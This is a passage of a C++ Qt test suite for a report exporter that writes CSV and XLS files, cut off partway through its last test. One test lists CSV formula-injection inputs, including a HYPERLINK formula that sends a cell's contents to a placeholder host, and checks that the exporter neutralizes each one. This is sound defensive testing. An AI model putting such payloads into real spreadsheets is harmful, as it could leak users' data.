// The report export: CSV bytes, XLS workbooks with and without the Report.xls
// template, read back by python3-xlrd and LibreOffice, and the refusals.
#include "testsupport.h"
#include "reportoutput/export.h"
#include "reportoutput/frmVSPBlank.h"
#include "base/codepage.h"
#include "base/globals.h"
#include <QApplication>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QtTest>

namespace {

// A report's export grid: rows of cells, `cols` columns, short rows padded with "".
class TableRows : public ReportRows {
public:
    // The rows are taken by value and moved in. A row may be shorter than cols, and Text fills the
    // gap.
    TableRows(int cols, QList<QStringList> rows) : cols(cols), rows(std::move(rows)) {}
    int RowCount() const override { return int(rows.size()); }
    int ColCount() const override { return cols; }
    // A column past the end of a short row reads as an empty string. A one-cell title row
    // therefore exports as ten fields, nine of them empty, which is why the expected CSV lines end
    // in nine commas. The row index is not checked and must be below RowCount.
    QString Text(int row, int col) const override { return col < rows[row].size() ? rows[row][col] : QString(); }
    int cols;
    QList<QStringList> rows;
};

// Lines the way a report mirrors them: title and condition lines fill only the first cell.
TableRows SampleReport()
{
    // The detail row packs the cases an export must keep: leading and trailing blanks, a comma,
    // doubled quotes, an empty cell mid-row, an embedded CRLF and CJK text. There is also one
    // wholly empty row.
    return TableRows(10, {
        {QStringLiteral("票券回收統計表")},
        {QStringLiteral("回收期間: 2024/05/01 ~ 2024/05/31")},
        {},
        {QStringLiteral("日期"), QStringLiteral("票券號"), QStringLiteral("客戶"), QStringLiteral("金額")},
        {QStringLiteral("2024/05/01"), QStringLiteral("  A001  "), QStringLiteral("O'Neil, Ltd"),
         QStringLiteral("1,500"), QStringLiteral("say \"hi\""), QString(), QStringLiteral("x"),
         QStringLiteral("two\r\nlines"), QStringLiteral("新細明體"), QStringLiteral("J")},
        {QStringLiteral("合計"), QString(), QString(), QStringLiteral("1,500")},
    });
}

// Reads back what we wrote with an independent reader. Modes: "xls FILE" gives
// the sheets and cells (xlrd, with formatting), "csv FILE ENCODING" the parsed
// rows of a CSV file, "count FILE" the rows of sheet REPORT.
const char *ReaderScript = R"PY(
import sys, json, csv, io
mode, path = sys.argv[1], sys.argv[2]
if mode == "csv":
    with open(path, "rb") as f:
        text = f.read().decode(sys.argv[3])
    print(json.dumps({"rows": list(csv.reader(io.StringIO(text, newline="")))}, ensure_ascii=False))
    sys.exit(0)
import xlrd
book = xlrd.open_workbook(path, formatting_info=(mode == "xls"), logfile=sys.stderr)
if mode == "count":
    print(json.dumps({"rows": book.sheet_by_name("REPORT").nrows}))
    sys.exit(0)
out = {"sheets": book.sheet_names(), "cells": {}, "bold": []}
for sh in book.sheets():
    out["cells"][sh.name] = [[sh.cell_value(r, c) for c in range(sh.ncols)] for r in range(sh.nrows)]
sh = book.sheet_by_name("REPORT")
for r in range(min(sh.nrows, 4)):
    out["bold"].append([int(book.font_list[book.xf_list[sh.cell_xf_index(r, c)].font_index].weight >= 700)
                        for c in range(sh.ncols)])
print(json.dumps(out, ensure_ascii=False))
)PY";

// Runs the inline script with python3 -c, so the arguments become sys.argv[1] onward, and waits up
// to 300 s. Anything on stderr, or a nonzero exit, is stored under "complaint". For example, exit
// code 1 with a silent stderr gives " exit". The tests compare this key with an empty string. If
// stdout is not JSON, the object has only that key, and Rows of a missing value is an empty list.
QJsonObject Read(const QStringList &args)
{
    QProcess p;
    p.start(QStringLiteral("/usr/bin/python3"), QStringList{QStringLiteral("-c"), QString::fromUtf8(ReaderScript)} + args);
    p.waitForFinished(300000);
    QByteArray err = p.readAllStandardError();
    if (p.exitCode() != 0 || !err.trimmed().isEmpty())
        qWarning().noquote() << "reader complained:" << QString::fromUtf8(err);
    QJsonObject o = QJsonDocument::fromJson(p.readAllStandardOutput()).object();
    o.insert(QStringLiteral("complaint"), QString::fromUtf8(err.trimmed()) + (p.exitCode() ? QStringLiteral(" exit") : QString()));
    return o;
}

// xlrd returns numeric cells as doubles. QString::number turns them back into text so they compare
// with the report's strings: 12.5 gives "12.5", and 21.0 gives "21". Any other non-string value
// becomes "".
QList<QStringList> Rows(const QJsonValue &v)
{
    QList<QStringList> out;
    for (const QJsonValue &row : v.toArray()) {
        QStringList cells;
        for (const QJsonValue &c : row.toArray())
            cells << (c.isDouble() ? QString::number(c.toDouble()) : c.toString());
        out << cells;
    }
    return out;
}

// LibreOffice headless, with a profile of its own so parallel runs do not meet.
bool Soffice(const QString &profile, const QStringList &args, QString *output = nullptr)
{
    QProcess p;
    p.setProcessChannelMode(QProcess::MergedChannels);
    p.start(QStringLiteral("soffice"), QStringList{QStringLiteral("-env:UserInstallation=file://") + profile,
                                                   QStringLiteral("--headless")} + args);
    bool ok = p.waitForFinished(300000) && p.exitCode() == 0;
    if (output)
        *output = QString::fromUtf8(p.readAll());
    return ok;
}

// The first sheet of each workbook as UTF-8 CSV, parsed back into rows.
QList<QList<QStringList>> LibreOfficeRows(const QString &profile, const QStringList &xlsFiles, const QString &outDir,
                                          bool *complained)
{
    // The filter string's options fix the CSV form that the read below decodes as UTF-8.
    QString log;
    bool ok = Soffice(profile, QStringList{QStringLiteral("--convert-to"),
                                           QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76,1"),
                                           QStringLiteral("--outdir"), outDir} + xlsFiles, &log);
    // A log that mentions "Error" counts as a complaint even when LibreOffice exits with 0.
    if (!ok || log.contains(QLatin1String("Error")))
        qWarning().noquote() << "LibreOffice:" << log;
    if (complained)
        *complained = !ok || log.contains(QLatin1String("Error"));
    QList<QList<QStringList>> out;
    for (const QString &f : xlsFiles) {
        // Each output name comes from completeBaseName. For example, "with template.xls" becomes
        // outDir/with template.csv, and "a.b.xls" would become a.b.csv.
        QString csv = outDir + QLatin1Char('/') + QFileInfo(f).completeBaseName() + QStringLiteral(".csv");
        out << Rows(Read({QStringLiteral("csv"), csv, QStringLiteral("utf-8")}).value(QStringLiteral("rows")));
    }
    return out;
}

// Cells as a reader sees them: trailing empty cells of a row do not count.
QList<QStringList> Trimmed(QList<QStringList> rows)
{
    // Drops the empty cells at the end of each row, then the empty rows at the end. An empty row
    // in the middle stays as a row with no cells. xlrd pads every row to the sheet's width and the
    // report rows are short, so both sides go through this before comparing. For example,
    // {"a","",""} becomes {"a"}.
    for (QStringList &r : rows)
        while (!r.isEmpty() && r.last().isEmpty())
            r.removeLast();
    while (!rows.isEmpty() && rows.last().isEmpty())
        rows.removeLast();
    return rows;
}

// What the workbook should hold for `report`: cells trimmed of blanks, nothing else changed.
QList<QStringList> Expected(const TableRows &report)
{
    // Only the space character is stripped, from both ends. "  A001  " becomes "A001", while
    // "two\r\nlines" is kept whole. Rows stay as short as given, so callers compare through
    // Trimmed.
    QList<QStringList> out;
    for (const QStringList &r : report.rows) {
        QStringList cells;
        for (const QString &c : r) {
            QString t = c;
            while (t.startsWith(QLatin1Char(' ')))
                t.remove(0, 1);
            while (t.endsWith(QLatin1Char(' ')))
                t.chop(1);
            cells << t;
        }
        out << cells;
    }
    return out;
}

// LibreOffice hands line breaks inside a cell back as a bare LF.
QList<QStringList> LineFeeds(QList<QStringList> rows)
{
    // Only the expected side of a LibreOffice comparison goes through this. The xlrd comparisons
    // keep the CRLF that was stored.
    for (QStringList &r : rows)
        r.replaceInStrings(QStringLiteral("\r\n"), QStringLiteral("\n"));
    return rows;
}

// A flat OpenDocument sheet whose first sheet name is the %1 filled in by MakeTemplate. The first
// sheet holds a title row, then a bold label with the number 12.5. The second sheet, 說明, has to
// survive an export untouched.
const char *TemplateFods = R"XML(<?xml version="1.0" encoding="UTF-8"?>
<office:document xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0" xmlns:style="urn:oasis:names:tc:opendocument:xmlns:style:1.0" xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0" xmlns:table="urn:oasis:names:tc:opendocument:xmlns:table:1.0" xmlns:fo="urn:oasis:names:tc:opendocument:xmlns:xsl-fo-compatible:1.0" office:version="1.2" office:mimetype="application/vnd.oasis.opendocument.spreadsheet">
 <office:automatic-styles>
  <style:style style:name="bold" style:family="table-cell"><style:text-properties fo:font-weight="bold" style:font-weight-asian="bold" style:font-weight-complex="bold"/></style:style>
 </office:automatic-styles>
 <office:body><office:spreadsheet>
  <table:table table:name="%1">
   <table:table-row><table:table-cell office:value-type="string"><text:p>某某公司票券報表</text:p></table:table-cell></table:table-row>
   <table:table-row><table:table-cell table:style-name="bold" office:value-type="string"><text:p>製表單位</text:p></table:table-cell><table:table-cell office:value-type="float" office:value="12.5"><text:p>12.5</text:p></table:table-cell></table:table-row>
  </table:table>
  <table:table table:name="說明"><table:table-row><table:table-cell office:value-type="string"><text:p>範本說明</text:p></table:table-cell></table:table-row></table:table>
 </office:spreadsheet></office:body>
</office:document>
)XML";

} // namespace

// The QTemporaryDir lives as long as the test object, so the LibreOffice profile and both
// templates built in initTestCase are shared by every slot.
class TestExport : public QObject {
    Q_OBJECT

    QTemporaryDir work;   // LibreOffice profile and the templates, built once
    QString profile, reportTemplate, otherTemplate;

    // A template made by LibreOffice: title row, a bold cell and a number below it, a second sheet.
    QString MakeTemplate(const QString &sheet)
    {
        // Writes tpl_<sheet>.fods and converts it to an .xls in the same folder. The returned path
        // is derived from the name and is not checked here; initTestCase checks that the files
        // exist.
        QString fods = work.path() + QStringLiteral("/tpl_") + sheet + QStringLiteral(".fods");
        QFile f(fods);
        f.open(QIODevice::WriteOnly);
        f.write(QString::fromUtf8(TemplateFods).arg(sheet).toUtf8());
        f.close();
        Soffice(profile, {QStringLiteral("--convert-to"), QStringLiteral("xls"), QStringLiteral("--outdir"), work.path(), fods});
        return work.path() + QStringLiteral("/tpl_") + sheet + QStringLiteral(".xls");
    }

private slots:
    // The profile path is set first because MakeTemplate runs LibreOffice with it. The REPORT
    // template is the valid one, and the Sheet1 one serves the case of a template without a REPORT
    // sheet.
    void initTestCase()
    {
        profile = work.path() + QStringLiteral("/lo-profile");
        reportTemplate = MakeTemplate(QStringLiteral("REPORT"));
        otherTemplate = MakeTemplate(QStringLiteral("Sheet1"));
        QVERIFY2(QFile::exists(reportTemplate) && QFile::exists(otherTemplate), "LibreOffice built no template");
    }

    void csvBytes()
    {
        TempInstall inst;
        ScriptedModal &m = Scripted();
        TableRows report = SampleReport();
        QString target = inst.root.path() + QStringLiteral("/out.csv");
        QFile old(target);
        old.open(QIODevice::WriteOnly);
        // If the export wrote into the file without truncating it, z bytes would be left past the
        // new end and the byte comparison below would fail.
        old.write(QByteArray(100000, 'z'));   // replaced, not overwritten in place
        old.close();
        // The queued answer is what the scripted save dialog returns, so the export writes to
        // target.
        m.answers.enqueue(target);
        SaveDocCSV(QStringLiteral("frmVSPBlank"), report, QStringLiteral("票券回收統計表"));

        QByteArray bytes = ReadFileBytes(target);
        // Every line has ten fields and ends in CRLF. A field holding a comma, a quote or a line
        // break is quoted, and its quotes are doubled. Unlike the XLS, the CSV keeps the blanks
        // around A001.
        QCOMPARE(FromAnsi(bytes), QString::fromUtf8(
            "票券回收統計表,,,,,,,,,\r\n"
            "回收期間: 2024/05/01 ~ 2024/05/31,,,,,,,,,\r\n"
            ",,,,,,,,,\r\n"
            "日期,票券號,客戶,金額,,,,,,\r\n"
            "2024/05/01,  A001  ,\"O'Neil, Ltd\",\"1,500\",\"say \"\"hi\"\"\",,x,\"two\r\nlines\",新細明體,J\r\n"
            "合計,,,\"1,500\",,,,,,\r\n"));
        // The file is in the ANSI code page, so its first bytes are those of ToAnsi and not the
        // UTF-8 bytes of 票.
        QVERIFY(bytes.startsWith(ToAnsi(QStringLiteral("票券"))));
        QVERIFY(!bytes.startsWith(QStringLiteral("票").toUtf8()));

        // an independent reader in code page 950 sees ten fields on every line and the cells as they were
        QList<QStringList> rows = Rows(Read({QStringLiteral("csv"), target, QStringLiteral("cp950")}).value(QStringLiteral("rows")));
        // Python's csv reader with newline="" keeps the embedded CRLF. The parsed cells must
        // therefore equal Text(r, c) exactly, padding included.
        QCOMPARE(rows.size(), report.rows.size());
        for (int r = 0; r < rows.size(); ++r) {
            QCOMPARE(rows[r].size(), 10);
            for (int c = 0; c < 10; ++c)
                QCOMPARE(rows[r][c], report.Text(r, c));
        }
        QVERIFY(m.Messages().isEmpty());
    }

    // Text from the database that a spreadsheet would take as a formula gets
    // a leading ' (numbers stay numbers); LibreOffice opening the file finds
    // no formula in it.
    void csvFormulas()
    {
        TempInstall inst;
        Scripted();
        // Each of these starts with =, +, -, @, a tab or a CR, or is a bare sign, and each must
        // come back with one leading apostrophe. The safe list has signed numbers, a percentage, a
        // sign inside the text, an empty cell and a space before =, and these must come back
        // unchanged.
        const QStringList risky = {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")", "+1+2", "-2+3", "@SUM(A1)", "\t=1+2", "\r=1+2", "-", "=",
                                   "-A001"};
        const QStringList safe = {"-500", "+1,234.50", "-3%", "12", "A=1", "a-b", "", " =1"};
        TableRows report(int(risky.size() + safe.size()), {risky + safe});
        const QString target = inst.root.path() + QStringLiteral("/f.csv");
        QVERIFY(SaveCSV(report, target));
        const QList<QStringList> rows = Rows(Read({QStringLiteral("csv"), target, QStringLiteral("cp950")}).value(QStringLiteral("rows")));
        QCOMPARE(rows.size(), 1);
        QStringList expected;
        for (const QString &c : risky)
            expected << "'" + c;
        expected += safe;
        QCOMPARE(rows[0], expected);

        // the spreadsheet's own reading: text and numbers, no formula
        const QString xlsxDir = inst.root.path() + QStringLiteral("/lo");
        // LibreOffice reads the CSV and saves it as xlsx, and openpyxl then prints one data type
        // letter per cell of the first row. f would mean a formula and e an error, so neither may
        // appear.
        QVERIFY(Soffice(profile, {QStringLiteral("--infilter=Text - txt - csv (StarCalc):44,34,76,1"), QStringLiteral("--convert-to"),
                                  QStringLiteral("xlsx"), QStringLiteral("--outdir"), xlsxDir, target}));
        QProcess p;
        p.start(QStringLiteral("/usr/bin/python3"),
                {QStringLiteral("-c"), QStringLiteral("import openpyxl,sys\n"
                                                      "ws=openpyxl.load_workbook(sys.argv[1]).active\n"
                                                      "print(''.join(c.data_type for c in ws[1]))"),
                 xlsxDir + QStringLiteral("/f.xlsx")});
        QVERIFY(p.waitForFinished(120000));
        const QString kinds = QString::fromUtf8(p.readAllStandardOutput()).trimmed();
        QVERIFY2(!kinds.contains(QLatin1Char('f')) && !kinds.contains(QLatin1Char('e')), qPrintable(kinds));
        // The first four safe cells follow the risky ones, and n means the spreadsheet took them
        // as numbers.
        QCOMPARE(kinds.mid(int(risky.size()), 4), QStringLiteral("nnnn"));   // -500, +1,234.50, -3%, 12
    }

    // Characters Big5 has no place for: the file keeps its code page with "?"
    // in their place, and the user is told how many and which came first.
    void csvUnmappable()
    {
        TempInstall inst;
        ScriptedModal &m = Scripted();
        TableRows report(2, {});
        report.rows << QStringList{QStringLiteral("票券😀A"), QStringLiteral("한?")} << QStringList{QStringLiteral("合計"), QStringLiteral("1")};
        const QString target = inst.root.path() + QStringLiteral("/u.csv");
        m.answers.enqueue(target);
        const SaveOutcome done = SaveDocCSV(QStringLiteral("frmVSPBlank"), report, QString());
        QVERIFY(done.ok);
        QCOMPARE(ReadFileBytes(target), ToAnsi(QStringLiteral("票券?A,??\r\n合計,1\r\n")));
        const QString told = QStringLiteral("有 2 個字元無法以 Big5 存放，已改為「?」，第一個是「😀」(U+1F600)");
        QCOMPARE(m.Messages(), QStringList{told});
        QCOMPARE(done.notice, told);
        QVERIFY(inst.readErr().isEmpty());
    }

    // Cancelling (nothing, or the bare proposed name back) writes nothing; the
    // program folder is the current folder afterwards whatever happened.
    void saveDialog_data()
    {
        // header is where the proposed file name comes from. answer is what the scripted dialog
        // returns, with @ standing for the output folder, and proposed is the name the dialog must
        // offer.
        QTest::addColumn<bool>("xls");
        QTest::addColumn<QString>("header");
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QString>("proposed");
        QTest::newRow("csv cancelled") << false << QStringLiteral("月報") << QString() << QStringLiteral("月報");
        QTest::newRow("csv bare name") << false << QString() << QStringLiteral("QS412報表輸出") << QStringLiteral("QS412報表輸出");
        // Slashes in the header become dashes in the proposed name. An answer equal to that bare
        // name, with no folder, counts as a cancel.
        QTest::newRow("xls bare name") << true << QStringLiteral("2024/05/01 報表") << QStringLiteral("2024-05-01 報表")
                                       << QStringLiteral("2024-05-01 報表");
        QTest::newRow("xls written") << true << QString() << QStringLiteral("@/out.xls") << QStringLiteral("QS412報表輸出");
        QTest::newRow("csv written") << false << QString() << QStringLiteral("@/out.csv") << QStringLiteral("QS412報表輸出");
    }
    void saveDialog()
    {
        QFETCH(bool, xls);
        QFETCH(QString, header);
        QFETCH(QString, answer);
        QFETCH(QString, proposed);
        TempInstall inst;
        ScriptedModal &m = Scripted();
        QDir::setCurrent(inst.root.path());
        QString outDir = inst.root.path() + QStringLiteral("/out");
        QDir().mkpath(outDir);
        // The current folder is moved away from the program folder, as a real dialog could leave
        // it, so the final check shows the export moves it back.
        QDir::setCurrent(outDir);   // where the dialog left the user
        answer.replace(QLatin1Char('@'), outDir);
        m.answers.enqueue(answer);
        TableRows report = SampleReport();
        if (xls)
            SaveDocXLS(QStringLiteral("frmPrint"), report, header);
        else
            SaveDocCSV(QStringLiteral("frmPrint"), report, header);

        QCOMPARE(m.shown.size(), 1);
        QCOMPARE(m.shown[0].kind, QStringLiteral("savefile"));
        // Description and pattern pairs are separated by |, and the list ends in |.
        QString filter = xls ? QStringLiteral("xls檔案(*.xls)|*.xls|所有檔案|*.*|") : QStringLiteral("csv檔案(*.csv)|*.csv|所有檔案|*.*|");
        QCOMPARE(m.shown[0].detail, filter);
        QCOMPARE(m.shown[0].text, proposed);
        QStringList written = QDir(outDir).entryList(QDir::Files);
        // A file is written only when the answer names a path. It then carries the answer's file
        // name, and the folder is otherwise empty.
        QCOMPARE(written, answer.contains(QLatin1Char('/')) ? QStringList{QFileInfo(answer).fileName()} : QStringList{});
        QCOMPARE(QDir::currentPath(), QDir(gAppPath).canonicalPath());
    }

    // With no Report.xls in the program folder, the workbook has a single REPORT sheet. Its first
    // row holds the column names F0 to F9, one per report column, so report row r sits at sheet
    // row r+1. That is why the sample's detail row is cells[5].
    void xlsWithoutTemplate()
    {
        TempInstall inst;
        ScriptedModal &m = Scripted();
        TableRows report = SampleReport();
        QString target = inst.root.path() + QStringLiteral("/報表.xls");
        QFile old(target);
        old.open(QIODevice::WriteOnly);
        old.write("an older export");
        old.close();
        m.answers.enqueue(target);
        SaveDocXLS(QStringLiteral("frmVSPBlank"), report, QString());
        QVERIFY(m.Messages().isEmpty());

        QJsonObject book = Read({QStringLiteral("xls"), target});
        QCOMPARE(book.value(QStringLiteral("complaint")).toString(), QString());
        QCOMPARE(book.value(QStringLiteral("sheets")).toArray(), QJsonArray{QStringLiteral("REPORT")});
        QList<QStringList> expected{{QStringLiteral("F0"), QStringLiteral("F1"), QStringLiteral("F2"), QStringLiteral("F3"),
                                     QStringLiteral("F4"), QStringLiteral("F5"), QStringLiteral("F6"), QStringLiteral("F7"),
                                     QStringLiteral("F8"), QStringLiteral("F9")}};
        expected += Expected(report);
        QList<QStringList> cells = Rows(book.value(QStringLiteral("cells")).toObject().value(QStringLiteral("REPORT")));
        QCOMPARE(Trimmed(cells), Trimmed(expected));
        QCOMPARE(cells[5][1], QStringLiteral("A001"));          // blanks trimmed
        QCOMPARE(cells[5][2], QStringLiteral("O'Neil, Ltd"));   // one quote, as in the report

        // complained starts true, so the check passes only if LibreOfficeRows clears it.
        bool complained = true;
        QList<QList<QStringList>> lo = LibreOfficeRows(profile, {target}, inst.root.path(), &complained);
        QVERIFY(!complained);
        QCOMPARE(Trimmed(lo[0]), Trimmed(LineFeeds(expected)));
    }

    void xlsWithTemplate()
    {
        TempInstall inst;
        ScriptedModal &m = Scripted();
        // The template goes into the program folder as Report.xls, which the export picks up.
        QVERIFY(QFile::copy(reportTemplate, inst.bin + QStringLiteral("/Report.xls")));
        // enough rows and text that the string table runs over many records and the row blocks fill
        TableRows report = SampleReport();
        // The text repeats every 700 rows, so the string table both shares entries and grows past
        // single records. The blanks around x%1 test trimming at volume.
        for (int i = 0; i < 3000; ++i)
            report.rows << QStringList{QStringLiteral("第%1列").arg(i), QStringLiteral("票券回收統計明細說明文字 %1").arg(i % 700),
                                       QString::number(i * 7), QStringLiteral(" x%1 ").arg(i)};
        QString target = inst.root.path() + QStringLiteral("/with template.xls");
        m.answers.enqueue(target);
        SaveDocXLS(QStringLiteral("frmPrint"), report, QStringLiteral("報表"));
        QVERIFY(m.Messages().isEmpty());

        QList<QStringList> templateRows{{QStringLiteral("某某公司票券報表")}, {QStringLiteral("製表單位"), QStringLiteral("12.5")}};
        // With a template there is no F0 to F9 row. The template's own two rows come first, and
        // the report rows follow them.
        QList<QStringList> expected = templateRows + Expected(report);
        QJsonObject book = Read({QStringLiteral("xls"), target});
        QCOMPARE(book.value(QStringLiteral("complaint")).toString(), QString());
        QCOMPARE(book.value(QStringLiteral("sheets")).toArray(), (QJsonArray{QStringLiteral("REPORT"), QStringLiteral("說明")}));
        QJsonObject cells = book.value(QStringLiteral("cells")).toObject();
        QCOMPARE(Trimmed(Rows(cells.value(QStringLiteral("REPORT")))), Trimmed(expected));
        QCOMPARE(Rows(cells.value(QStringLiteral("說明"))), (QList<QStringList>{{QStringLiteral("範本說明")}}));
        QJsonArray bold = book.value(QStringLiteral("bold")).toArray();
        QCOMPARE(bold[1].toArray()[0].toInt(), 1);   // the template's bold cell stays bold
        QCOMPARE(bold[2].toArray()[0].toInt(), 0);   // the report's rows are plain

        // the export of an export: appended once more below everything (our own string
        // table and row blocks read back as a template)
        TableRows more(10, {{QStringLiteral("再加一列"), QStringLiteral("it's")}});
        // The finished export now serves as the template, so a second append must read back the
        // string table and row blocks the first export wrote.
        QVERIFY(Save2SampleXLS(more, target));
        QJsonObject again = Read({QStringLiteral("xls"), target});
        QCOMPARE(again.value(QStringLiteral("complaint")).toString(), QString());
        QCOMPARE(Trimmed(Rows(again.value(QStringLiteral("cells")).toObject().value(QStringLiteral("REPORT")))),
                 Trimmed(expected + more.rows));

        bool complained = true;
        QList<QList<QStringList>> lo = LibreOfficeRows(profile, {target}, inst.root.path(), &complained);
        QVERIFY(!complained);
        QCOMPARE(Trimmed(lo[0]), Trimmed(LineFeeds(expected + more.rows)));
        // the template itself is untouched
        QCOMPARE(ReadFileBytes(inst.bin + QStringLiteral("/Report.xls")), ReadFileBytes(reportTemplate));
    }

    // The workbook refuses what it cannot hold, with a message and no file.
    void xlsRefusals_data()
    {
        // Without a template, one of the 65536 sheet rows goes to the column names, which leaves
        // 65535 for the report. The template's two rows leave 65534, and a sheet has 256 columns.
        // A cell may hold 32767 characters. The messages are matched with contains, so some hold
        // only a part.
        QTest::addColumn<QString>("templateFile");   // "" none, "report", "other", "garbage", "truncated"
        QTest::addColumn<int>("rows");
        QTest::addColumn<int>("cols");
        QTest::addColumn<QString>("message");
        QTest::addColumn<int>("cellChars");          // one cell that long in the last row, 0 none
        QTest::newRow("70000 lines") << QString() << 70000 << 10 << QStringLiteral("報表共 70000 列，超過 XLS 工作表可存放的 65535 列 (每個工作表最多 65536 列)，無法存成 XLS 檔，未寫入任何檔案。\n請改用「存檔XLSX」。") << 0;
        QTest::newRow("a cell too long") << QString() << 3 << 2
                                         << QStringLiteral("報表第 3 列第 2 欄共 40008 字元，超過 32767 字元，請改用「存檔CSV」") << 40008;
        QTest::newRow("a cell too long, template") << QStringLiteral("report") << 1 << 2
                                                   << QStringLiteral("共 32768 字元，超過 32767 字元，請改用「存檔CSV」") << 32768;
        QTest::newRow("65536 lines and the column names") << QString() << 65536 << 1 << QStringLiteral("報表共 65536 列") << 0;
        QTest::newRow("template rows count") << QStringLiteral("report") << 65535 << 1
                                             << QStringLiteral("報表共 65535 列，超過 XLS 工作表可存放的 65534 列") << 0;
        QTest::newRow("257 columns") << QString() << 2 << 257 << QStringLiteral("報表共 257 欄，超過 XLS 工作表可存放的 256 欄 (每個工作表最多 256 欄)，無法存成 XLS 檔，未寫入任何檔案。\n請改用「存檔XLSX」。") << 0;
        QTest::newRow("no REPORT sheet") << QStringLiteral("other") << 2 << 2 << QStringLiteral(" 中沒有名為 REPORT 的工作表") << 0;
        QTest::newRow("not a workbook") << QStringLiteral("garbage") << 2 << 2 << QStringLiteral(" 不是 Excel 97-2003 活頁簿") << 0;
        QTest::newRow("cut short") << QStringLiteral("truncated") << 2 << 2 << QStringLiteral(" 不是 Excel 97-2003 活頁簿") << 0;
    }
    void xlsRefusals()
    {
        QFETCH(QString, templateFile);
        QFETCH(int, rows);
        QFETCH(int, cols);
        QFETCH(QString, message);
        QFETCH(int, cellChars);
        TempInstall inst;
        ScriptedModal &m = Scripted();
        QString sample = inst.bin + QStringLiteral("/Report.xls");
        // The truncated template is the first 2048 bytes of the valid one.
        if (templateFile == QLatin1String("report"))
            QFile::copy(reportTemplate, sample);
        else if (templateFile == QLatin1String("other"))
            QFile::copy(otherTemplate, sample);
        else if (templateFile == QLatin1String("garbage") || templateFile == QLatin1String("truncated")) {
            QFile f(sample);
            f.open(QIODevice::WriteOnly);
            f.write(templateFile == QLatin1String("garbage") ? QByteArray("not a workbook at all")
                                                             : ReadFileBytes(reportTemplate).left(2048));
        }
        // Each row holds only its index. Text pads it to cols, so 257 columns still export as 257
        // fields.
        TableRows report(cols, {});
        for (int i = 0; i < rows; ++i)
            report.rows << QStringList{QString::number(i)};
        // The long cell is appended to the last row, so with two columns it is the row's second
        // cell. For example, 3 rows and 40008 characters are reported as row 3, column 2.
        if (cellChars > 0)
            report.rows.last() << QString(cellChars, QChar(u'券'));
        // an earlier export of the same name stays as it was
        QString target = inst.root.path() + QStringLiteral("/big.xls");
        {
            // The scope closes the file before the export runs.
            QFile old(target);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("the earlier export");
        }
        m.answers.enqueue(target);
        SaveOutcome done = SaveDocXLS(QStringLiteral("frmVSPBlank"), report, QString());
        QVERIFY(!done.ok);
        QVERIFY2(done.reason.contains(message), qPrintable(done.reason));
        QCOMPARE(m.Messages().size(), 1);
        QVERIFY2(m.Messages()[0].contains(message), qPrintable(m.Messages()[0]));
        // Hidden files are listed too, so no temporary file may be left beside the untouched
        // earlier export.
        QCOMPARE(QDir(inst.root.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("big.xls")});
        QCOMPARE(ReadFileBytes(target), QByteArray("the earlier export"));
        QVERIFY(inst.readErr().isEmpty());

        if (cellChars > 0) {   // the CSV takes the whole cell
            QString csv = inst.root.path() + QStringLiteral("/long.csv");
            m.answers.enqueue(csv);
            QVERIFY(SaveDocCSV(QStringLiteral("frmVSPBlank"), report, QString()).ok);
            QList<QStringList> back = Rows(Read({QStringLiteral("csv"), csv, QStringLiteral("cp950")}).value(QStringLiteral("rows")));
            // The long cell is the last one of the last row, at index cols - 1.
            QCOMPARE(back.last().value(cols - 1).size(), cellChars);
        }
        if (rows == 70000) {   // the CSV takes what the workbook cannot
            QString csv = inst.root.path() + QStringLiteral("/big.csv");
            m.answers.enqueue(csv);
            SaveDocCSV(QStringLiteral("frmVSPBlank"), report, QString());
            QByteArray bytes = ReadFileBytes(csv);
            // One CRLF per row. The last row, 69999, is padded with nine empty fields to ten
            // columns. The message count is still 1, so the CSV save added no message of its own.
            QCOMPARE(bytes.count("\r\n"), 70000);
            QVERIFY(bytes.endsWith("69999,,,,,,,,,\r\n"));
            QCOMPARE(m.Messages().size(), 1);
        }
    }

    // The largest report a sheet takes: 65535 lines below the column names.
    void xlsFullSheet()
    {
        // 65535 report rows plus the column-name row fill all 65536 rows of the sheet. The count
        // mode of the reader skips formatting, and Save2XLS writes without a dialog.
        TempInstall inst;
        ScriptedModal &m = Scripted();
        TableRows report(2, {});
        for (int i = 0; i < 65535; ++i)
            report.rows << QStringList{QString::number(i), QStringLiteral("明細%1").arg(i)};
        QString target = inst.root.path() + QStringLiteral("/full.xls");
        QVERIFY(Save2XLS(report, target));
        QVERIFY(m.Messages().isEmpty());
        QJsonObject count = Read({QStringLiteral("count"), target});
        QCOMPARE(count.value(QStringLiteral("complaint")).toString(), QString());
        QCOMPARE(count.value(QStringLiteral("rows")).toInt(), 65536);
    }

    // The buttons of a preview window save its export grid as the report mirrored it.
    void previewButtons()
    {
        TempInstall inst;
        ScriptedModal &m = Scripted();
        frmVSPBlank w;
        w.ResetPage(4);
        // Cells are separated by | and a line ends in ;. The ; does not reach the export, and an
        // empty line becomes a row of empty cells.
        w.AddFGLine(QStringLiteral("本店銷售明細表;"));
        w.AddFGLine(QString());
        w.AddFGLine(QStringLiteral("日期|帳單號|金額|票券號;"));
        w.AddFGLine(QStringLiteral("2024/05/01| B01 |1,500|TK'01;"));
        w.fvHeader = QStringLiteral("本店銷售明細表");
        QString csv = inst.root.path() + QStringLiteral("/a.csv"), xls = inst.root.path() + QStringLiteral("/a.xls");
        // Answers are used in order: the first goes to the CSV button and the second to the XLS
        // button.
        m.answers.enqueue(csv);
        m.answers.enqueue(xls);
        w.cmdSaveDoc->click();
        w.cmdSaveXLS->click();
        QVERIFY(m.Messages().isEmpty());
        QCOMPARE(FromAnsi(ReadFileBytes(csv)), QStringLiteral("本店銷售明細表,,,\r\n,,,\r\n日期,帳單號,金額,票券號\r\n"
                                                              "2024/05/01, B01 ,\"1,500\",TK'01\r\n"));
        QJsonObject book = Read({QStringLiteral("xls"), xls});
        QCOMPARE(book.value(QStringLiteral("complaint")).toString(), QString());
        QCOMPARE(Trimmed(Rows(book.value(QStringLiteral("cells")).toObject().value(QStringLiteral("REPORT")))),
                 (QList<QStringList>{{QStringLiteral("F0"), QStringLiteral("F1"), QStringLiteral("F2"), QStringLiteral("F3")},
                                     {QStringLiteral("本店銷售明細表")},
                                     {},
